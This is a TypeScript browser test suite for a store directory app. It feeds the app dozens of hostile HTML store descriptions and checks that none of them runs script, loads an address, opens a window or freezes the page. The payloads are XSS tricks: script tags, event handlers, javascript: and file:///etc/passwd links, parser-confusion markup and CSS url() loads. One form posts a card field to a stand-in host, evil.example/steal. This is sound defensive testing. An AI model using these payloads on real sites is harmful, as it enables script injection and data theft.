// Store descriptions written to attack the app: each is shown on a store page of the web build,
// which must run none of it, load nothing it names, open no address it hides, and stay usable.
import assert from 'node:assert/strict';
import { after, describe } from 'node:test';

import type { Page } from 'playwright-core';

import type { Store } from '@/services/contentDocument';

import { expectHome, openMenu, pressMenuEntry, screenArrived } from './support/app';
import { sampleDocument } from './support/documents';
import { browserSuite, type Scenario } from './support/harness';
import { startService } from './support/service';
import { BACK_BUTTON, storeRowName, TEXTS } from './support/texts';
import { SERVICE_URL } from './support/webBuild';

/** What a hostile script sets when it runs; the app never does. */
const RAN = 'window.__hostileRan=1';
/** Every address a case names holds this, so any request for one of them is seen. */
const MARK = 'velmora-hostile';
/**
 * The .example ending is reserved for documentation, so this host stands for an address elsewhere.
 * A request for it is caught twice: by its mark in `watch`, and by the list of off-machine
 * requests read at the end of the scenario.
 */
const OFF_MACHINE = `http://evil.example/${MARK}`;
/**
 * Lies under the content service's own address, so a load of it resembles ordinary service
 * traffic. The mark in the path is what tells the two apart.
 */
const ON_MACHINE = `${SERVICE_URL}/${MARK}`;
/** Long enough for any page that has not frozen; a frozen one never answers at all. */
const FROZEN_AFTER_MS = 10_000;

/**
 * One description and how it is tried. Without `tap` the store page is merely opened;
 * `codeShownAsText` lifts the check on visible code and leaves the other checks in force.
 */
interface HostileCase {
  /**
   * Names the case in the failure list. The cases of a group share one scenario, so a case has no
   * test title of its own.
   */
  name: string;
  /**
   * Stored as both the Turkish and the English description of one store.
   */
  html: string;
  /** A text of the description to tap, as a visitor would. */
  tap?: string;
  /** The would-be code shows as plain text, as written escaped; the case checks it runs not. */
  codeShownAsText?: boolean;
}

/** A link to `href` in a description, which the case taps. */
const link = (name: string, href: string): HostileCase => ({
  name,
  html: `<a href="${href}">Tıkla</a>`,
  tap: 'Tıkla',
});

/** A paragraph of the description with `style` as its style attribute. */
const styled = (name: string, style: string): HostileCase => ({
  name,
  html: `<p style="${style}">Lokum</p>`,
});

/**
 * A group becomes one scenario and each of its cases takes a store of its own, so a group can't
 * hold more cases than the sample document has stores. RAN goes into the markup unescaped; that
 * works even in unquoted attributes because it holds no quotes, blanks or angle brackets, and a
 * new value has to keep to that.
 */
const GROUPS: { group: string; cases: HostileCase[] }[] = [
  {
    group: 'scripts and styles',
    cases: [
      { name: 'a script after a newline', html: `<p>Lokum</p>\n<script>${RAN}</script>` },
      { name: 'a script after text', html: `Lokum <script>${RAN}</script> ve şeker` },
      { name: 'a style after a blank', html: `<p>Lokum</p> <style>p{color:red}/*${RAN}*/</style>` },
      { name: 'a script in capitals', html: `<p>Lokum</p>\n<SCRIPT>${RAN}</SCRIPT>` },
      {
        name: 'a script that loads another',
        html: `<p>Lokum</p>\n<script src="${ON_MACHINE}/a.js"></script>`,
      },
      {
        name: 'a script split by another tag',
        html: `<scr<script>x</script>ipt>${RAN}</scr</script>ipt>`,
        codeShownAsText: true,
      },
      {
        name: 'a script behind a comment',
        html: `<!--><script>${RAN}</script>--><p>Lokum</p>`,
      },
      { name: 'a script in a template', html: `<template><script>${RAN}</script></template>` },
      {
        name: 'a style that imports',
        html: `<style>@import url(${ON_MACHINE}/a.css); p { background: url(${OFF_MACHINE}/p.png) }</style>\n<p>Lokum</p>`,
      },
    ],
  },
  {
    group: 'event handlers',
    cases: [
      { name: 'a picture that fails', html: `<p>Lokum</p><img src="x" onerror="${RAN}">` },
      {
        name: 'a paragraph that handles a tap',
        html: `<p onclick="${RAN}" onpointerdown="${RAN}">Dokun</p>`,
        tap: 'Dokun',
      },
      { name: 'a body that handles its load', html: `<body onload="${RAN}"><p>Lokum</p></body>` },
      {
        name: 'details that handle opening',
        html: `<details open ontoggle="${RAN}"><summary>Aç</summary>Lokum</details>`,
      },
      { name: 'a field that handles focus', html: `<input autofocus onfocus="${RAN}">Lokum` },
      {
        name: 'a media source that fails',
        html: `<video><source src="x" onerror="${RAN}"></video><p>Lokum</p>`,
      },
      { name: 'a moving banner', html: `<marquee onstart="${RAN}">Lokum</marquee>` },
    ],
  },
  {
    group: 'links and addresses',
    cases: [
      link('a javascript: link', `javascript:${RAN}`),
      link('a javascript: link in mixed case with blanks before it', `  JaVaScRiPt:${RAN}`),
      link('a javascript: link written as entities', `&#106;&#x61;vascript&colon;${RAN}`),
      link('a javascript: link broken by a tab', `java&#x09;script:${RAN}`),
      link('a data: page', `data:text/html,<script>${RAN}</script>`),
      link('a vbscript: link', `vbscript:msgbox(1)`),
      link('a file: link', `file:///etc/passwd`),
      link('an intent: link', `intent://x#Intent;scheme=javascript;end`),
      {
        name: 'a refresh to a script',
        html: `<meta http-equiv="refresh" content="0;url=javascript:${RAN}"><p>Lokum</p>`,
      },
      {
        name: 'a base address for the rest',
        html: `<base href="${OFF_MACHINE}/"><a href="javascript:${RAN}">Tıkla</a>`,
        tap: 'Tıkla',
      },
    ],
  },
  {
    group: 'embedded content and forms',
    cases: [
      { name: 'a frame', html: `<p>Lokum</p><iframe src="${OFF_MACHINE}/frame"></iframe>` },
      {
        name: 'a frame with its own document',
        html: `<iframe srcdoc="<script>parent.${RAN.slice('window.'.length)}</script>"></iframe><p>Lokum</p>`,
      },
      { name: 'an object', html: `<object data="${ON_MACHINE}/a.swf"></object><p>Lokum</p>` },
      { name: 'an embed', html: `<embed src="${ON_MACHINE}/a.swf"><p>Lokum</p>` },
      {
        name: 'a form',
        html: `<form action="${OFF_MACHINE}/steal"><input name="card"><button>Gönder</button></form><p>Lokum</p>`,
      },
      {
        name: 'a style sheet link',
        html: `<link rel="stylesheet" href="${ON_MACHINE}/a.css">Lokum`,
      },
      {
        name: 'a video with a poster',
        html: `<video src="${ON_MACHINE}/v.mp4" poster="${ON_MACHINE}/p.png" autoplay></video>Lokum`,
      },
      { name: 'a sound', html: `<audio src="${ON_MACHINE}/a.mp3" autoplay></audio>Lokum` },
    ],
  },
  {
    group: 'inline drawings and formulas',
    cases: [
      {
        name: 'a drawing with a script and a handler',
        html: `<svg onload="${RAN}"><script>${RAN}</script><circle r="5"/></svg><p>Lokum</p>`,
      },
      {
        name: 'a drawing with a picture and a link',
        html: `<svg><image href="${ON_MACHINE}/i.png"/><a href="javascript:${RAN}"><text>Çiz</text></a></svg><p>Lokum</p>`,
      },
      {
        name: 'a drawing that animates a link to a script',
        html: `<svg><a><animate attributeName="href" to="javascript:${RAN}"/><text>Çiz</text></a></svg><p>Lokum</p>`,
      },
      {
        name: 'a drawing holding a page',
        html: `<svg><foreignObject><iframe src="${OFF_MACHINE}/f"></iframe></foreignObject></svg><p>Lokum</p>`,
      },
      {
        name: 'a style inside a drawing hiding a picture',
        html: `<svg><style><img src="x" onerror="${RAN}"></style></svg><p>Lokum</p>`,
      },
      {
        name: 'a formula hiding a picture',
        html: `<math><mtext><table><mglyph><style><img src="x" onerror="${RAN}">`,
      },
    ],
  },
  {
    group: 'entity and parser tricks',
    cases: [
      {
        name: 'an escaped script',
        html: `<p>&lt;script&gt;${RAN}&lt;/script&gt;</p>`,
        codeShownAsText: true,
      },
      {
        name: 'a handler written with an entity',
        html: `<img src="x" onerror&#61;"${RAN}"><p>Lokum</p>`,
      },
      {
        name: 'a picture hidden in a noscript title',
        html: `<noscript><p title="</noscript><img src=x onerror=${RAN}>"></noscript><p>Lokum</p>`,
      },
      {
        name: 'a picture hidden in a title',
        html: `<title><img src=x onerror=${RAN}></title><p>Lokum</p>`,
      },
      {
        name: 'a picture hidden in a text area',
        html: `<textarea><img src=x onerror=${RAN}></textarea><p>Lokum</p>`,
      },
      {
        name: 'a script in character data',
        html: `<![CDATA[><script>${RAN}</script>]]><p>Lokum</p>`,
      },
    ],
  },
  {
    group: 'addresses in style attributes',
    cases: [
      styled('a background picture', `background:url('${OFF_MACHINE}/bg.png')`),
      styled('a background picture on this machine', `background-image:url(${ON_MACHINE}/bg.png)`),
      styled('an import in a style attribute', `@import url(${ON_MACHINE}/a.css); color: red`),
      styled(
        'a list marker, a border picture and content',
        `list-style:url(${ON_MACHINE}/l.png);border-image:url(${ON_MACHINE}/b.png) 30;content:url(${ON_MACHINE}/c.png)`,
      ),
      styled(
        'an expression and a behaviour',
        `width:expression(${RAN});behavior:url(${ON_MACHINE}/b.htc)`,
      ),
      styled(
        'a mask of picture sets',
        `mask:image-set('${ON_MACHINE}/m.png' 1x);-webkit-mask:cross-fade(url(${ON_MACHINE}/n.png), url(${ON_MACHINE}/o.png), 50%)`,
      ),
      styled('a font from elsewhere', `font-family:x;src:url(${ON_MACHINE}/f.woff)`),
    ],
  },
  {
    group: 'descriptions that weigh',
    cases: [
      {
        name: 'a thousand nested spans',
        html: `${'<span>'.repeat(1000)}Lokum${'</span>'.repeat(1000)}`,
      },
      {
        name: 'a thousand unclosed elements',
        html: `${'<div><b><i>'.repeat(1000)}Lokum`,
      },
      { name: 'a hundred kilobytes of text', html: `<p>${'Lokum '.repeat(20_000)}</p>` },
    ],
  },
];

/**
 * Shared by the scenarios of this file. A case counts as tried before it runs, so one that throws
 * widens the gap between the two numbers.
 */
const tally = { tried: 0, held: 0 };

/**
 * Lists that only grow during a scenario. `breaches` notes their lengths before a case and takes
 * whatever lies beyond them afterwards as that case's doing.
 */
interface Watch {
  /**
   * The messages of the dialogs, in the order they opened.
   */
  dialogs: string[];
  /**
   * The addresses of pages opened beside the scenario's own.
   */
  popups: string[];
  /**
   * The requested addresses that carry the mark, whether or not the request succeeded.
   */
  marked: string[];
}

/** What the page does that a description must never cause, from the start of the scenario. */
function watch({ page, context }: Scenario): Watch {
  // The handlers below push into this same object after it has been returned, so the caller reads
  // live lists and not a snapshot.
  const seen: Watch = { dialogs: [], popups: [], marked: [] };
  // With a listener attached, Playwright leaves a dialog open until it is answered, and an open
  // one blocks the page. Dismissing it keeps a case that opens a dialog from being reported as a
  // freeze instead.
  page.on('dialog', (dialog) => {
    seen.dialogs.push(dialog.message());
    void dialog.dismiss();
  });
  // The scenario's own page exists by now and is not reported here, so an entry means a further
  // window or tab.
  context.on('page', (popup) => seen.popups.push(popup.url()));
  // Listening on the context rather than the page also covers requests made by a window that a
  // description opens.
  context.on('request', (request) => {
    if (request.url().includes(MARK)) seen.marked.push(request.url());
  });
  return seen;
}

/** Opens a store's page from the Stores search: through the menu first, by the back button after. */
async function openStorePage(page: Page, store: Store): Promise<void> {
  const { name } = store;
  const back = page
    .getByRole('button', { name: BACK_BUTTON.tr, exact: true })
    .filter({ visible: true });
  if ((await back.count()) > 0) {
    await back.click();
  } else {
    await openMenu(page, 'tr');
    await pressMenuEntry(page, TEXTS.tr.menu[1]);
  }
  await page.getByPlaceholder('Mağaza Ara', { exact: true }).fill(name);
  await page
    .getByRole('button', { name: storeRowName(store), exact: true })
    .filter({ visible: true })
    .click();
  await page.getByRole('heading', { name, exact: true }).filter({ visible: true }).waitFor();
  await screenArrived(page);
}

/** Whether the page still draws frames: a frozen one never answers. */
async function stillDrawing(page: Page): Promise<boolean> {
  let timer: NodeJS.Timeout | undefined;
  // This timer runs in the test's process, not in the page, so it fires even when the page's own
  // thread is blocked.
  const frozen = new Promise<boolean>((done) => {
    timer = setTimeout(() => done(false), FROZEN_AFTER_MS);
  });
  // An animation frame callback runs before its frame is painted. The timeout set inside it comes
  // later, so an answer means the page got through a frame and back to its task queue.
  const drawn = page.evaluate(
    () => new Promise<boolean>((done) => requestAnimationFrame(() => setTimeout(() => done(true)))),
  );
  try {
    // The `await` matters: without it `finally` would clear the timer at once, and a frozen page
    // would leave the race without any answer.
    return await Promise.race([drawn, frozen]);
  } finally {
    // When the page answers first, a timer left running would hold the test process open for up to
    // ten seconds after the case.
    clearTimeout(timer);
  }
}

/** What went wrong with one case on its store page; nothing when it held. */
async function breaches(s: Scenario, seen: Watch, store: Store, hostile: HostileCase) {
  const { page } = s;
  const found: string[] = [];
  const origin = new URL(page.url()).origin;
  const counts = { dialogs: seen.dialogs.length, popups: seen.popups.length };
  const marked = seen.marked.length;
  await openStorePage(page, store);
  if (hostile.tap) {
    await page.getByText(hostile.tap, { exact: true }).filter({ visible: true }).click();
  }
  if (!(await stillDrawing(page))) {
    return ['the page froze'];
  }
  if (await page.evaluate(() => '__hostileRan' in window)) found.push('a script ran');
  if (seen.dialogs.length > counts.dialogs) found.push(`a dialog: ${seen.dialogs.at(-1)}`);
  if (seen.popups.length > counts.popups) found.push(`a window opened: ${seen.popups.at(-1)}`);
  if (seen.marked.length > marked) found.push(`it loaded ${seen.marked.slice(marked).join(', ')}`);
  if (new URL(page.url()).origin !== origin) {
    found.push(`the app left for ${page.url()}`);
  }
  const text = await page.locator('body').innerText();
  if (!hostile.codeShownAsText && text.includes('__hostileRan')) {
    found.push('the code shows as text');
  }
  if (!(await page.getByRole('button', { name: 'Telefon', exact: true }).isVisible())) {
    found.push("the store page's buttons are gone");
  }
  return found;
}

describe('hostile store descriptions', () => {
  const { scenario } = browserSuite();

  // Runs after the last scenario, so the printed numbers cover the whole file.
  after(() => {
    console.log(`hostile descriptions: ${tally.tried} cases tried, ${tally.held} held`);
  });

  for (const { group, cases } of GROUPS) {
    scenario(`${group}: nothing runs, loads, opens or freezes the page`, async (s) => {
      const document = sampleDocument();
      const stores = document.content.stores.slice(0, cases.length);
      assert.equal(stores.length, cases.length, 'the sample mall has a store for each case');
      cases.forEach(({ html }, i) => {
        stores[i].explanation = { tr: html, en: html };
      });
      await startService({ documentPath: await s.writeDocument(group, document) });
      const seen = watch(s);
      await s.page.goto(s.appUrl);
      await expectHome(s.page, 'tr', document);

      const failed: string[] = [];
      for (const [i, hostile] of cases.entries()) {
        tally.tried += 1;
        const found = await breaches(s, seen, stores[i], hostile);
        if (found.length === 0) {
          tally.held += 1;
        } else {
          failed.push(`${hostile.name}: ${found.join('; ')}`);
        }
      }
      assert.deepEqual(failed, [], `cases of "${group}" that did not hold`);
      assert.deepEqual(s.offMachineRequests.items, [], 'requests that would leave the machine');
    });
  }
});
